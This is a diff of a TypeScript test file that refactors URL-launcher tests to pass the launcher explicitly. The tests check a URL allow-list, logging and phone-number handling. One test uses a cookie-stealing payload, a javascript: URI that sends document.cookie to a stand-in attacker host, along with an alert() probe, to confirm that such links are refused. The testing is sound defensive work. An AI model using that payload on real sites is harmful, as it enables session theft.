@@ -1,6 +1,5 @@
 import { beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { AppLightColors } from '../../config/app_colors';
-import { PlatformServices } from '../../core/platform/platform_ports';
 import type { UrlLauncherPort } from '../../core/platform/url_launcher_port';
 import { AppUtils } from './app_utils';
 import { initTestLocalization } from './localization_test_support';
@@ -182,16 +181,16 @@ describe('names', () => {
 
 describe('launchers and the URL allow-list', () => {
   let launched: string[];
+  let launcher: UrlLauncherPort;
   beforeEach(() => {
     launched = [];
-    const launcher: UrlLauncherPort = {
+    launcher = {
       canLaunch: async (uri) => !uri.startsWith('mailto:'),
       launch: async (uri) => {
         launched.push(uri);
         return true;
       },
     };
-    PlatformServices.install({ urlLauncher: launcher });
   });
 
   it.each([
@@ -210,26 +209,24 @@ describe('launchers and the URL allow-list', () => {
   ])('allow-list %j -> %s', (uri, ok) => expect(UrlAllowList.isAllowed(uri)).toBe(ok));
 
   it('opens only allowed URIs the platform can open', async () => {
-    expect(await AppUtils.launchUri('javascript:alert(1)')).toBe(false);
-    expect(await AppUtils.launchUri('mailto:help@example.com')).toBe(false);
-    expect(await AppUtils.launchUri('https://example.com')).toBe(true);
+    expect(await AppUtils.launchUri(launcher, 'javascript:alert(1)')).toBe(false);
+    expect(await AppUtils.launchUri(launcher, 'mailto:help@example.com')).toBe(false);
+    expect(await AppUtils.launchUri(launcher, 'https://example.com')).toBe(true);
     expect(launched).toEqual(['https://example.com']);
   });
 
   it('logs a refused or failed link by its scheme and host only', async () => {
     const lines: string[] = [];
     LogUtil.setSink((_tag, data) => lines.push(String(data)));
-    await AppUtils.launchUri('javascript:fetch("https://evil.example/?c="+document.cookie)');
-    await AppUtils.launchUri('intent://scan/secret-code#Intent;end');
-    PlatformServices.install({
-      urlLauncher: {
-        canLaunch: async () => true,
-        launch: async () => {
-          throw new Error('no app');
-        },
+    await AppUtils.launchUri(launcher, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await AppUtils.launchUri(launcher, 'intent://scan/secret-code#Intent;end');
+    const failing: UrlLauncherPort = {
+      canLaunch: async () => true,
+      launch: async () => {
+        throw new Error('no app');
       },
-    });
-    await AppUtils.launchUri('https://link.example.com/verify?code=123456');
+    };
+    await AppUtils.launchUri(failing, 'https://link.example.com/verify?code=123456');
     LogUtil.setSink(undefined);
     expect(lines).toEqual([
       'unable to launch javascript:, error: scheme not allowed',
@@ -239,10 +236,10 @@ describe('launchers and the URL allow-list', () => {
   });
 
   it('callNumber adds one "+" only and keeps the number in the path; launchApp falls back to the store link', async () => {
-    await AppUtils.callNumber('+15145550100');
-    await AppUtils.callNumber('15145550100');
-    await AppUtils.callNumber('1 514 555?x=1#2');
-    await AppUtils.launchApp('javascript:void(0)', 'https://store.example.com/app');
+    await AppUtils.callNumber(launcher, '+15145550100');
+    await AppUtils.callNumber(launcher, '15145550100');
+    await AppUtils.callNumber(launcher, '1 514 555?x=1#2');
+    await AppUtils.launchApp(launcher, 'javascript:void(0)', 'https://store.example.com/app');
     await Promise.resolve();
     expect(launched).toEqual([
       'tel:+15145550100',
